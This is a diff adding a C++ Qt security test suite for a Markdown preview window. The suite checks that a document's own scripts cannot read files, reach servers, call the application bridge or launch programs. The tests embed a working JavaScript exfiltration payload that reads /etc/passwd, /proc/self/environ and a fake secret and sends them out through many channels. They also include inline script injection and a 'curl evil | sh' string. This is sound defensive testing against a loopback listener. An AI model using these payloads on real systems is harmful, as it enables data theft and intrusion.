@@ -1,0 +1,608 @@
+// A stranger's document in the preview, as a user opens it: its scripts get no file, no server,
+// no bridge and no program, and the preview still shows all it should (text, styles, local and
+// remote pictures, highlighted code, diagrams, mathematics). Each attack runs in the real
+// window against a listener on 127.0.0.1 and a fake home holding a key.
+#include <QBuffer>
+#include <QDir>
+#include <QFile>
+#include <QImage>
+#include <QJsonArray>
+#include <QJsonDocument>
+#include <QJsonObject>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QTest>
+#include <QWebEngineView>
+#include <gtest/gtest.h>
+
+#include "app/document/MarkdownDocument.h"
+#include "app/document/VTAccessPrompter.h"
+#include "app/document/VTDocumentServices.h"
+#include "app/preview/VTPageBridge.h"
+#include "app/preview/VTPreviewNavigation.h"
+#include "app/preview/VTPreviewWindow.h"
+#include "app/processing/ProcessorChoice.h"
+#include "app/shell/AppController.h"
+#include "app/shell/VTRegisteredDefaults.h"
+#include "platform/core/ResourceLocator.h"
+#include "platform/core/UserDefaults.h"
+#include "platform/ui/WebSchemes.h"
+#include "platform/ui/WebView.h"
+#include "platform/ui/WebViewSync.h"
+#include "tests/support/AttackHarness.h"
+#include "tests/support/TestSupport.h"
+
+using namespace std::chrono_literals;
+using testsupport::FakeHome;
+using testsupport::LoopbackListener;
+using testsupport::scratchDir;
+using testsupport::waitUntil;
+using testsupport::writeFile;
+
+namespace {
+
+const bool g_schemesRegistered = [] {
+    platform::registerWebSchemes();
+    return true;
+}();
+
+platform::UserDefaults& defaults() {
+    return platform::UserDefaults::standardUserDefaults();
+}
+
+// Settings the test changes, put back when it ends.
+struct SettingsKept {
+    QStringList keys;
+    QVariantMap values;
+    explicit SettingsKept(const QStringList& k) : keys(k) {
+        for (const QString& key : keys)
+            if (defaults().objectForKey(key).isValid()) values.insert(key, defaults().objectForKey(key));
+    }
+    ~SettingsKept() {
+        for (const QString& key : keys) {
+            if (values.contains(key)) defaults().setObject(values.value(key), key);
+            else defaults().removeObjectForKey(key);
+        }
+    }
+};
+
+QString js(const QString& text) {
+    return MarkdownDocument::jsStringLiteral(text);
+}
+
+// In the application's script world (where the page script and the bridge live).
+QVariant evaluate(VTPreviewWindow& window, const QString& script) {
+    return platform::runJavaScriptSync(window.webView(), script, 10s).value_or(QVariant());
+}
+// In the page's own world (where the document's scripts run).
+QVariant inPage(VTPreviewWindow& window, const QString& script) {
+    return platform::runJavaScriptSync(window.webView(), script, 0, 10s).value_or(QVariant());
+}
+
+bool showsText(VTPreviewWindow& window, const QString& text, std::chrono::milliseconds timeout = 30s) {
+    return waitUntil([&] { return inPage(window, "document.body ? document.body.innerText : ''").toString().contains(text); },
+                     timeout);
+}
+
+VTPreviewWindow* openFile(const QString& path, const QString& shows) {
+    static const bool installed = [] {
+        MultiMarkdown::VTInstallProcessorServices();
+        return true;
+    }();
+    EXPECT_TRUE(installed && g_schemesRegistered);
+    VTPreviewWindow* window = VTPreviewWindow::open(path);
+    if (!window) return nullptr;
+    window->show();
+    const bool ready = waitUntil([&] {
+        return evaluate(*window, "typeof Vantry !== 'undefined' && !!document.getElementById('wrapper') && "
+                                 "document.body.innerText.indexOf(" + js(shows) + ") >= 0").toBool();
+    }, 30s);
+    if (!ready)
+        ADD_FAILURE() << "the page never showed " << shows.toStdString() << ": "
+                      << evaluate(*window, "typeof Vantry + ' ' + location.href + ' ' + (document.body ? "
+                                           "document.documentElement.outerHTML : '')").toString().toStdString();
+    return ready ? window : nullptr;
+}
+
+// Calls window.Cocoa[name](...args) as the page script would, and waits for the answer.
+QJsonValue callBridge(VTPreviewWindow& window, const QString& name, const QJsonArray& args) {
+    const QString argsJSON = QString::fromUtf8(QJsonDocument(args).toJson(QJsonDocument::Compact));
+    evaluate(window, QStringLiteral("window.__answer = undefined; Cocoa[%1].apply(Cocoa, %2)"
+                                    ".then(function(r){ window.__answer = JSON.stringify([r]); }); 1")
+                         .arg(js(name), argsJSON));
+    QString answer;
+    waitUntil([&] {
+        const QVariant v = evaluate(window, "window.__answer");
+        if (v.typeId() != QMetaType::QString) return false;
+        answer = v.toString();
+        return true;
+    }, 10s);
+    return QJsonDocument::fromJson(answer.toUtf8()).array().at(0);
+}
+
+// A click of the user's mouse at the element's centre.
+bool clickElement(VTPreviewWindow& window, const QString& selector) {
+    const QVariantMap at =
+        evaluate(window, QStringLiteral("(function(){var e=document.querySelector(%1);if(!e)return null;"
+                                        "e.scrollIntoView({block:'center'});var b=e.getBoundingClientRect();"
+                                        "return {x:b.left+b.width/2,y:b.top+b.height/2};})()")
+                             .arg(js(selector)))
+            .toMap();
+    if (at.isEmpty()) return false;
+    QWidget* input = window.webView()->findChild<QWebEngineView*>()->focusProxy();
+    const double zoom = window.webView()->zoomFactor();
+    QTest::mouseClick(input, Qt::LeftButton, {},
+                      QPoint(int(at.value("x").toDouble() * zoom), int(at.value("y").toDouble() * zoom)));
+    return true;
+}
+
+QByteArray pngBytes(int width, int height) {
+    QImage image(width, height, QImage::Format_RGB32);
+    image.fill(Qt::darkGreen);
+    QByteArray bytes;
+    QBuffer buffer(&bytes);
+    buffer.open(QIODevice::WriteOnly);
+    image.save(&buffer, "PNG");
+    return bytes;
+}
+
+// Stands for a web server of pictures (an https: host): every GET gets a PNG of 3 x 2 pixels.
+class PictureServer : public QObject {
+  public:
+    PictureServer() {
+        m_server.listen(QHostAddress::LocalHost, 0);
+        connect(&m_server, &QTcpServer::newConnection, this, [this] {
+            while (QTcpSocket* socket = m_server.nextPendingConnection()) {
+                connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
+                    m_requests += socket->readAll();
+                    const QByteArray png = pngBytes(3, 2);
+                    socket->write("HTTP/1.1 200 OK\r\nContent-Type: image/png\r\nContent-Length: " +
+                                  QByteArray::number(png.size()) + "\r\nConnection: close\r\n\r\n" + png);
+                    socket->disconnectFromHost();
+                });
+                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
+            }
+        });
+    }
+    QString url(const QString& path) const {
+        return QStringLiteral("http://127.0.0.1:%1%2").arg(m_server.serverPort()).arg(path);
+    }
+    QByteArray requests() const { return m_requests; }
+
+  private:
+    QTcpServer m_server;
+    QByteArray m_requests;
+};
+
+// Answers every question with a fixed button and keeps them.
+struct FakePrompter : VTAccessPrompter {
+    int answer = kAlertFirstButtonReturn + 1;
+    QList<VTAlertRequest> alerts;
+    VTOpenPanelResult runOpenPanel(const VTOpenPanelRequest&) override { return {}; }
+    int runAlert(const VTAlertRequest& request, QWidget*) override {
+        alerts.append(request);
+        return answer;
+    }
+    int runAlertWithSuppression(const VTAlertRequest& request, QWidget* anchor, bool* suppressed) override {
+        if (suppressed) *suppressed = false;
+        return runAlert(request, anchor);
+    }
+};
+
+// What the desktop was asked to open, instead of opening it.
+struct Desktop : VTDocumentServices {
+    QStringList opened, edited, revealed;
+    QList<QUrl> urls;
+    bool openFileWithDefaultApplication(const QString& path) override {
+        opened << path;
+        return true;
+    }
+    bool openURL(const QUrl& url) override {
+        urls << url;
+        return true;
+    }
+    bool revealInFileManager(const QString& path) override {
+        revealed << path;
+        return true;
+    }
+    void openFileInEditor(MarkdownDocument&, const QString& path) override { edited << path; }
+    QString defaultApplicationNameForFile(const QString&) override { return "Viewer"; }
+};
+
+struct Hooked {
+    std::shared_ptr<Desktop> desktop = std::make_shared<Desktop>();
+    std::shared_ptr<FakePrompter> prompter = std::make_shared<FakePrompter>();
+    QList<QUrl> navigatedTo;
+    Hooked() {
+        MarkdownDocument::setServices(desktop);
+        VTSetSharedAccessPrompter(prompter);
+        VTPreviewNavigation::Hooks h;
+        h.openURL = [this](const QUrl& url, bool) {
+            navigatedTo << url;
+            return true;
+        };
+        h.openWithApplication = [this](const QString& path, const QString&) {
+            navigatedTo << QUrl::fromLocalFile(path);
+            return true;
+        };
+        h.reveal = [this](const QString& path) {
+            navigatedTo << QUrl::fromLocalFile(path);
+            return true;
+        };
+        h.openInNewWindow = [this](const QUrl& url, const QString&) { navigatedTo << url; };
+        h.createAndOpenFile = [this](const QUrl& url) { navigatedTo << url; };
+        VTPreviewNavigation::setHooksForTesting(h);
+    }
+    ~Hooked() {
+        VTPreviewNavigation::setHooksForTesting({});
+        VTSetSharedAccessPrompter(nullptr);
+        MarkdownDocument::setServices(nullptr);
+    }
+};
+
+void closeWindow(VTPreviewWindow* window) {
+    QPointer<VTPreviewWindow> closing(window);
+    window->close();
+    waitUntil([&] { return closing.isNull(); }, 10s);
+}
+
+}  // namespace
+
+TEST(PageSecurity, ADocumentsScriptReadsNoFileReachesNoServerAndThePreviewStillShowsItAll) {
+    FakeHome home;
+    LoopbackListener listener;
+    PictureServer pictures;
+    Hooked hooked;
+    SettingsKept kept({"syntaxHighlight", "codeIsPoetry"});
+    defaults().setBool(true, "syntaxHighlight");
+    defaults().setBool(false, "codeIsPoetry");
+    const QString docs = scratchDir("Downloads");
+    const QString elsewhere = scratchDir("Pictures");
+    writeFile(docs + "/pic.png", pngBytes(7, 3));
+    writeFile(elsewhere + "/picture.png", pngBytes(5, 4));
+    const QString out = listener.url("/").toString();
+    const QStringList targets = {QUrl::fromLocalFile(home.secretPath()).toString(), home.secretPath(),
+                                 "/etc/passwd", "file:///etc/passwd", "/proc/self/environ",
+                                 "file:///proc/self/environ"};
+    writeFile(docs + "/attack.js",
+              QStringLiteral(
+                  "window.addEventListener('load', function () {\n"
+                  "var found = [], targets = %1, out = %2;\n"
+                  "function read(url) { try { var x = new XMLHttpRequest(); x.open('GET', url, false); x.send();"
+                  " return x.responseText || ''; } catch (e) { return ''; } }\n"
+                  "targets.forEach(function (t) {\n"
+                  "  var r = read(t); if (r) found.push(r);\n"
+                  "  try { fetch(t).then(function (a) { return a.text(); }).then(function (b) { found.push(b);"
+                  " document.body.setAttribute('data-fetched', b.slice(0, 40)); }).catch(function () {}); } catch (e) {}\n"
+                  "  var i = document.createElement('img'); i.src = t; document.body.appendChild(i);\n"
+                  "  var s = document.createElement('script'); s.src = t; document.head.appendChild(s);\n"
+                  "  var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = t; document.head.appendChild(l);\n"
+                  "});\n"
+                  "var leak = out + '?k=' + encodeURIComponent(found.join('|') || 'none');\n"
+                  "try { fetch(leak + '&via=fetch').catch(function () {}); } catch (e) {}\n"
+                  "try { var x = new XMLHttpRequest(); x.open('POST', leak + '&via=xhr'); x.send('x'); } catch (e) {}\n"
+                  "try { new WebSocket(leak.replace('http:', 'ws:') + '&via=ws'); } catch (e) {}\n"
+                  "try { new EventSource(leak + '&via=sse'); } catch (e) {}\n"
+                  "try { navigator.sendBeacon(leak + '&via=beacon', 'x'); } catch (e) {}\n"
+                  "var f = document.createElement('iframe'); f.src = leak + '&via=frame'; document.body.appendChild(f);\n"
+                  "var form = document.createElement('form'); form.method = 'POST'; form.action = leak + '&via=form';\n"
+                  "document.body.appendChild(form); try { form.submit(); } catch (e) {}\n"
+                  "var bridge = {cocoa: typeof window.Cocoa, qt: typeof window.qt, vantry: typeof window.Vantry,"
+                  " found: found.length};\n"
+                  "document.body.setAttribute('data-attack', JSON.stringify(bridge));\n"
+                  "try { window.open(leak + '&via=open'); } catch (e) {}\n"
+                  "var p = new Image(); p.src = %3 + '?leak=' + encodeURIComponent(document.body.innerText.slice(0, 80));\n"
+                  "document.body.appendChild(p);\n"
+                  "var c = document.createElement('link'); c.rel = 'stylesheet';\n"
+                  "c.href = %3 + '?leak=css'; document.head.appendChild(c);\n"
+                  "setTimeout(function () { location.href = leak + '&via=location'; }, 200);\n"
+                  "});\n")
+                  .arg(QString::fromUtf8(QJsonDocument(QJsonArray::fromStringList(targets)).toJson(QJsonDocument::Compact)),
+                       js(out), js(pictures.url("/leak.png")))
+                  .toUtf8());
+    const QString readme = writeFile(
+        docs + "/README.md",
+        QStringLiteral("# Read me\n\nSome **visible** text.\n\n![local](pic.png)\n\n![elsewhere](%1/picture.png)\n\n"
+                       "![remote](%2)\n\n```python\ndef f(x):\n    return x\n```\n\n"
+                       "<div class=\"mermaid\">graph TD; A-->B</div>\n\n"
+                       "<img id=\"bad\" src=\"nothere.png\" onerror=\"document.body.setAttribute('data-inline','ran')\">\n\n"
+                       "<script>document.body.setAttribute('data-inline','ran');</script>\n\n"
+                       "<script src=\"attack.js\"></script>\n\nThe end.\n")
+            .arg(elsewhere, pictures.url("/remote.png"))
+            .toUtf8());
+    VTPreviewWindow* window = openFile(readme, "The end.");
+    ASSERT_TRUE(window);
+    ASSERT_TRUE(waitUntil([&] { return inPage(*window, "document.body.getAttribute('data-attack')").toString().size() > 0; }, 20s));
+    testsupport::spin(1500ms);  // what the script started has had its time
+
+    // The document's script saw no bridge and read nothing.
+    const QJsonObject seen = QJsonDocument::fromJson(inPage(*window, "document.body.getAttribute('data-attack')")
+                                                         .toString().toUtf8()).object();
+    EXPECT_EQ(seen.value("cocoa").toString(), "undefined");
+    EXPECT_EQ(seen.value("qt").toString(), "undefined");
+    EXPECT_EQ(seen.value("vantry").toString(), "undefined");
+    EXPECT_EQ(seen.value("found").toInt(), 0);
+    EXPECT_FALSE(inPage(*window, "String(document.body.getAttribute('data-fetched'))").toString().contains(FakeHome::secret()));
+    EXPECT_FALSE(inPage(*window, "document.documentElement.outerHTML").toString().contains(FakeHome::secret()));
+    // Nothing reached the listener, nothing was opened, the page stayed.
+    EXPECT_EQ(listener.connectionCount(), 0) << listener.received().toStdString();
+    EXPECT_FALSE(listener.received().contains(FakeHome::secret()));
+    EXPECT_FALSE(pictures.requests().contains(FakeHome::secret()));
+    EXPECT_TRUE(hooked.navigatedTo.isEmpty());
+    EXPECT_TRUE(hooked.desktop->urls.isEmpty());
+    EXPECT_TRUE(hooked.desktop->opened.isEmpty());
+    EXPECT_TRUE(inPage(*window, "document.body.getAttribute('data-inline')").toString().isEmpty());
+
+    // The preview shows everything it should.
+    EXPECT_TRUE(showsText(*window, "visible"));
+    EXPECT_EQ(inPage(*window, "getComputedStyle(document.querySelector('#wrapper strong')).fontWeight").toString(), "700");
+    const auto width = [&](const QString& src) {
+        return inPage(*window, "(function(){var i=Array.prototype.find.call(document.querySelectorAll('#wrapper img'),"
+                               "function(e){return (e.getAttribute('src')||'').indexOf(" + js(src) + ")>=0;});"
+                               "return i?i.naturalWidth:-1;})()").toInt();
+    };
+    EXPECT_TRUE(waitUntil([&] { return width("pic.png") == 7; }, 10s)) << width("pic.png");
+    EXPECT_TRUE(waitUntil([&] { return width("/picture.png") == 5; }, 10s)) << width("/picture.png");
+    // A page that brings a script of its own loads nothing from the network, so the script
+    // cannot carry the page's text out in a picture's or a stylesheet's address.
+    EXPECT_EQ(width("/remote.png"), 0);
+    EXPECT_FALSE(pictures.requests().contains("leak")) << pictures.requests().toStdString();
+    EXPECT_FALSE(pictures.requests().contains("remote.png"));
+    EXPECT_TRUE(waitUntil([&] { return inPage(*window, "(function(){var k=document.querySelector('#wrapper pre code .hljs-keyword');"
+                                                      "return k?k.textContent:'';})()").toString() == "def"; }, 10s));
+    EXPECT_TRUE(waitUntil([&] { return inPage(*window, "!!document.querySelector('#wrapper .mermaid svg')").toBool(); }, 20s))
+        << inPage(*window, "document.querySelector('#wrapper .mermaid').outerHTML").toString().toStdString();
+    // The page script works for the application: the document as exports take it.
+    EXPECT_TRUE(evaluate(*window, "Vantry.document.getHTML()").toString().contains("visible"));
+    // Right after the user's click, the document's script still cannot send the browser to an
+    // address of its own.
+    ASSERT_TRUE(clickElement(*window, "#wrapper strong"));
+    inPage(*window, "location.href = " + js(out + "?k=after-click") + "; window.open(" + js(out + "?k=open") + "); 1");
+    testsupport::spin(800ms);
+    EXPECT_TRUE(hooked.navigatedTo.isEmpty());
+    EXPECT_EQ(listener.connectionCount(), 0);
+    EXPECT_TRUE(showsText(*window, "visible"));
+    closeWindow(window);
+
+    // The same document without a script of its own shows the remote picture.
+    const QString plain = writeFile(scratchDir("Plain") + "/README.md",
+                                    QStringLiteral("# Plain\n\n![remote](%1)\n\nThe end.\n")
+                                        .arg(pictures.url("/remote.png"))
+                                        .toUtf8());
+    VTPreviewWindow* plainWindow = openFile(plain, "The end.");
+    ASSERT_TRUE(plainWindow);
+    const auto remoteWidth = [&] {
+        return inPage(*plainWindow, "(function(){var i=document.querySelector('#wrapper img');"
+                                    "return i?i.naturalWidth:-1;})()").toInt();
+    };
+    EXPECT_TRUE(waitUntil([&] { return remoteWidth() == 3; }, 60s)) << remoteWidth();
+    closeWindow(plainWindow);
+}
+
+TEST(PageSecurity, TheBridgeOpensNothingWithoutTheUsersClickAndThenAsksAsALinkDoes) {
+    FakeHome home;
+    LoopbackListener listener;
+    Hooked hooked;
+    const QString docs = scratchDir("docs");
+    writeFile(docs + "/report.pdf", "%PDF-1.4\n");
+    const QString marker = docs + "/ran.txt";
+    const QString program = writeFile(docs + "/run.sh", QStringLiteral("#!/bin/sh\ntouch '%1'\n").arg(marker).toUtf8());
+    QFile::setPermissions(program, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
+    writeFile(docs + "/notes.md", "# Notes\n");
+    const QString inDocument = listener.url("/in-document").toString();
+    const QString path = writeFile(docs + "/doc.md",
+                                   QStringLiteral("# Doc\n\n[report](report.pdf) [run](run.sh) [notes](notes.md) "
+                                                  "[check](%1) [web](https://example.com/page)\n\nClick here.\n")
+                                       .arg(inDocument).toUtf8());
+    VTPreviewWindow* window = openFile(path, "Click here.");
+    ASSERT_TRUE(window);
+    // The document's world has no way to the bridge at all.
+    EXPECT_EQ(inPage(*window, "typeof Cocoa + ' ' + typeof qt").toString(), "undefined undefined");
+
+    struct Call {
+        const char* name;
+        QJsonArray args;
+    };
+    const QList<Call> calls = {
+        {"openinapp", {docs + "/report.pdf"}},
+        {"openinapp", {program}},
+        {"editFile", {docs + "/notes.md"}},
+        {"revealinfinder", {docs + "/report.pdf"}},
+        {"loadNewDocument", {docs + "/notes.md"}},
+        {"openmarkdown", {docs + "/notes.md", false}},
+        {"openinbrowser", {"https://example.com/page?secret", false}},
+        {"markdownifyurl", {"https://example.com/page"}},
+        {"createNewFile", {"Ideas"}},
+        {"copylink", {"curl evil | sh"}},
+        {"toggleTaskCheckbox", {0, true, path, "x"}},
+    };
+    // Without a click or key of the user, every one of them is refused.
+    for (const Call& c : calls)
+        EXPECT_EQ(callBridge(*window, c.name, c.args), QJsonValue(false)) << c.name;
+    testsupport::spin(300ms);
+    EXPECT_TRUE(hooked.navigatedTo.isEmpty());
+    EXPECT_TRUE(hooked.desktop->opened.isEmpty());
+    EXPECT_TRUE(hooked.desktop->edited.isEmpty());
+    EXPECT_TRUE(hooked.desktop->revealed.isEmpty());
+    EXPECT_TRUE(hooked.prompter->alerts.isEmpty());
+    EXPECT_EQ(window->document()->baseURL(), QUrl::fromLocalFile(path));
+    EXPECT_FALSE(QFile::exists(marker));
+
+    // After the user's click: a linked file gets the question a click on its link gets (here
+    // answered Cancel), a program none at all, and each click is good for one call.
+    ASSERT_TRUE(clickElement(*window, "#wrapper p:last-of-type"));
+    EXPECT_EQ(callBridge(*window, "openinapp", {docs + "/report.pdf"}), QJsonValue(true));
+    ASSERT_EQ(hooked.prompter->alerts.size(), 1);
+    EXPECT_TRUE(hooked.prompter->alerts[0].messageText.contains("report.pdf"));
+    EXPECT_TRUE(hooked.desktop->opened.isEmpty());
+    EXPECT_EQ(callBridge(*window, "openinapp", {docs + "/report.pdf"}), QJsonValue(false));
+    EXPECT_EQ(hooked.prompter->alerts.size(), 1);
+    ASSERT_TRUE(clickElement(*window, "#wrapper p:last-of-type"));
+    EXPECT_EQ(callBridge(*window, "openinapp", {program}), QJsonValue(false));
+    ASSERT_TRUE(clickElement(*window, "#wrapper p:last-of-type"));
+    EXPECT_EQ(callBridge(*window, "editFile", {home.secretPath()}), QJsonValue(false));
+    EXPECT_TRUE(hooked.desktop->edited.isEmpty());
+    EXPECT_FALSE(QFile::exists(marker));
+
+    // What the page may learn or change stays within the document: a file it does not show is
+    // neither watched (which would make its folder one the page may load from) nor told about.
+    callBridge(*window, "monitor", {home.secretPath() + "," + docs + "/report.pdf"});
+    testsupport::spin(300ms);
+    EXPECT_FALSE(window->document()->includedFiles().contains(home.secretPath()));
+    EXPECT_EQ(callBridge(*window, "getdefaultapp", {home.secretPath()}), QJsonValue("DOES NOT EXIST"));
+    EXPECT_NE(callBridge(*window, "getdefaultapp", {docs + "/report.pdf"}), QJsonValue("DOES NOT EXIST"));
+    // The page's store stays bounded.
+    const QString big = QString(1024 * 1024, u'x');
+    int stored = 0;
+    for (int i = 0; i < 8; ++i)
+        if (callBridge(*window, "storeData", {QString::fromUtf8(QJsonDocument(QJsonObject{{QString("k%1").arg(i), big}})
+                                                                  .toJson(QJsonDocument::Compact))}) == QJsonValue("{\"status\":true}") &&
+            callBridge(*window, "getStoredData", {QString("k%1").arg(i)}) != QJsonValue("false"))
+            ++stored;
+    EXPECT_GE(stored, 1);
+    EXPECT_LT(stored, 8);
+
+    // The link check reaches only the document's own links, and tells the page no target.
+    const QString probe = listener.url("/not-in-document?key").toString();
+    evaluate(*window, "Vantry.url.results = []; 1");
+    EXPECT_EQ(callBridge(*window, "validateURL",
+                         {QString::fromUtf8(QJsonDocument(QJsonArray{QJsonObject{{"url", inDocument}, {"id", 1}},
+                                                                     QJsonObject{{"url", probe}, {"id", 2}}})
+                                                .toJson(QJsonDocument::Compact))}),
+              QJsonValue(true));
+    ASSERT_TRUE(waitUntil([&] { return evaluate(*window, "Vantry.url.results.length").toInt() == 1; }, 20s));
+    testsupport::spin(500ms);
+    EXPECT_TRUE(listener.received().contains("/in-document"));
+    EXPECT_FALSE(listener.received().contains("not-in-document"));
+    const QJsonObject result = QJsonDocument::fromJson(evaluate(*window, "JSON.stringify(Vantry.url.results[0])")
+                                                           .toString().toUtf8()).object();
+    EXPECT_EQ(result.value("id").toInt(), 1);
+    EXPECT_EQ(result.value("status").toInt(), 200);
+    EXPECT_FALSE(result.contains("destination"));
+    closeWindow(window);
+}
+
+TEST(PageSecurity, MathIsTypesetWithMathJaxAndKatexAfterAReloadAndAnEdit) {
+    SettingsKept kept({"includeMathJax", "includeKatex", "mathJaxSource", "mathJaxCDNBase", "mathNumberEquations",
+                       "showDiffs", "defaultPreviewStyle", "defaultProcessor", "syntaxHighlight",
+                       "isMultiMarkdownDefault", "isOstrelDefault"});
+    // The settings a fresh installation starts with.
+    VTRegisteredDefaultsInputs inputs;
+    inputs.mathJaxBase = QUrl::fromLocalFile(platform::ResourceLocator::resourcesFolder() + "/MathJax/es5/").toString();
+    const QVariantMap launch = VTRegisteredDefaultsForLaunch(inputs);
+    QTcpServer closed;
+    ASSERT_TRUE(closed.listen(QHostAddress::LocalHost));
+    const QString unreachable = QStringLiteral("http://127.0.0.1:%1/mathjax/es5/").arg(closed.serverPort());
+    closed.close();
+    const AppController::Preset* academic = nullptr;
+    for (const auto& [name, preset] : AppController::settingsDictionary())
+        if (name == "prose-academic") academic = &preset;
+    ASSERT_TRUE(academic);
+
+    struct Case {
+        const char* what;
+        std::function<void()> set;
+        const char* output;  // the engine's element for a typeset formula
+    };
+    const QList<Case> cases = {
+        {"MathJax, built-in copy",
+         [] {
+             defaults().setBool(true, "includeMathJax");
+             defaults().setBool(false, "includeKatex");
+             defaults().setInteger(1, "mathJaxSource");
+         },
+         "mjx-container"},
+        {"MathJax from a web address that cannot be reached",
+         [&] {
+             defaults().setBool(true, "includeMathJax");
+             defaults().setBool(false, "includeKatex");
+             defaults().setInteger(0, "mathJaxSource");
+             defaults().setObject(unreachable, "mathJaxCDNBase");
+         },
+         "mjx-container"},
+        {"the Academic prose preset",
+         [&] {
+             defaults().setObject(launch.value("mathJaxSource"), "mathJaxSource");
+             defaults().setObject(launch.value("mathJaxCDNBase"), "mathJaxCDNBase");
+             defaults().setBool(false, "includeKatex");
+             for (const auto& [key, value] : academic->settings) defaults().setObject(value, key);
+         },
+         "mjx-container"},
+        {"KaTeX",
+         [] {
+             defaults().setBool(false, "includeMathJax");
+             defaults().setBool(true, "includeKatex");
+         },
+         ".katex"},
+    };
+    for (const Case& c : cases) {
+        c.set();
+        defaults().setBool(true, "mathNumberEquations");
+        defaults().setBool(true, "showDiffs");
+        const QString path = writeFile(scratchDir("math") + "/math.md",
+                                       "# Math\n\nInline \\\\(E = mc^2\\\\) and $a^2 + b^2$ here.\n\n"
+                                       "$$\\sum_{i=1}^n i = \\frac{n(n+1)}{2}$$\n\nThe end.\n");
+        VTPreviewWindow* window = openFile(path, "The end.");
+        ASSERT_TRUE(window) << c.what;
+        const QString count = QStringLiteral("document.querySelectorAll('#wrapper %1').length").arg(c.output);
+        const auto typeset = [&](int n) {
+            return waitUntil([&] { return inPage(*window, count).toInt() >= n; }, 30s);
+        };
+        EXPECT_TRUE(typeset(3)) << c.what << ": "
+                                << inPage(*window, "document.getElementById('wrapper').innerHTML").toString().toStdString();
+        if (QLatin1String(c.output) == QLatin1String("mjx-container")) {
+            // Display maths is numbered.
+            EXPECT_TRUE(waitUntil([&] {
+                return inPage(*window, "(function(){var d=document.querySelector('#wrapper mjx-container[display]');"
+                                       "return d?d.textContent:'';})()").toString().contains("(1)");
+            }, 10s)) << c.what;
+        } else {
+            EXPECT_EQ(inPage(*window, "document.querySelectorAll('#wrapper .katex-display').length").toInt(), 1) << c.what;
+        }
+        // View > Reload Preview.
+        MarkdownDocument& document = *window->document();
+        ASSERT_TRUE(waitUntil([&] { return document.previewContentLoaded(); }, 20s)) << c.what;
+        document.refreshPreview(nullptr);
+        ASSERT_TRUE(waitUntil([&] { return document.previewContentLoaded() && document.previewWatchArmedThisLoad(); }, 20s))
+            << c.what;
+        EXPECT_TRUE(showsText(*window, "The end.")) << c.what;
+        EXPECT_TRUE(typeset(3)) << c.what << " after a reload";
+        // An edit inside a formula: its change marker stays out of the formula's text.
+        writeFile(path, "# Math\n\nInline \\\\(E = mc^3\\\\) and $a^2 + b^2$ here.\n\n"
+                        "$$\\sum_{i=1}^n i = \\frac{n(n+1)}{2}$$\n\nThe end, edited.\n");
+        // (The change marker stands before the changed text.)
+        EXPECT_TRUE(showsText(*window, "edited.")) << c.what;
+        EXPECT_TRUE(typeset(3)) << c.what << " after an edit";
+        EXPECT_EQ(inPage(*window, "document.querySelectorAll('#wrapper span.math ins, #wrapper mjx-container ins, "
+                                  "#wrapper .katex ins').length").toInt(), 0) << c.what;
+        const QString shown = inPage(*window, "document.getElementById('wrapper').innerText").toString();
+        EXPECT_FALSE(shown.contains("\\(") || shown.contains("$")) << c.what << ": " << shown.toStdString();
+        closeWindow(window);
+    }
+}
+
+TEST(PageSecurity, NoPageLoadCallsThePageScriptBeforeItIsThere) {
+    QStringList errors;
+    const QString path = writeFile(scratchDir("fresh") + "/fresh.md", "# Fresh\n\n- [ ] a task\n\nThe text.\n");
+    for (int round = 0; round < 2; ++round) {
+        VTPreviewWindow* window = VTPreviewWindow::open(path);
+        ASSERT_TRUE(window);
+        QObject::connect(window->webView(), &platform::WebView::consoleMessage,
+                         [&](int level, const QString& message, int line, const QString& source) {
+                             if (level == 2) errors << QStringLiteral("%1 (%2:%3)").arg(message, source).arg(line);
+                         });
+        ASSERT_TRUE(showsText(*window, "The text"));
+        ASSERT_TRUE(waitUntil([&] { return window->document()->previewContentLoaded(); }, 20s));
+        // A reload, and an edit shown in place.
+        MarkdownDocument& document = *window->document();
+        document.refreshPreview(nullptr);
+        ASSERT_TRUE(waitUntil([&] { return document.previewContentLoaded() && document.previewWatchArmedThisLoad(); }, 20s));
+        const QString word = round == 0 ? QStringLiteral("alpha") : QStringLiteral("omega");
+        writeFile(path, QStringLiteral("# Fresh\n\n- [ ] a task\n\nThe text, %1.\n").arg(word).toUtf8());
+        ASSERT_TRUE(showsText(*window, word + u'.'));
+        testsupport::spin(500ms);
+        // The second round opens the file again, with what the first one kept of it.
+        closeWindow(window);
+    }
+    EXPECT_TRUE(errors.filter("is not defined").isEmpty()) << errors.join("\n").toStdString();
+}
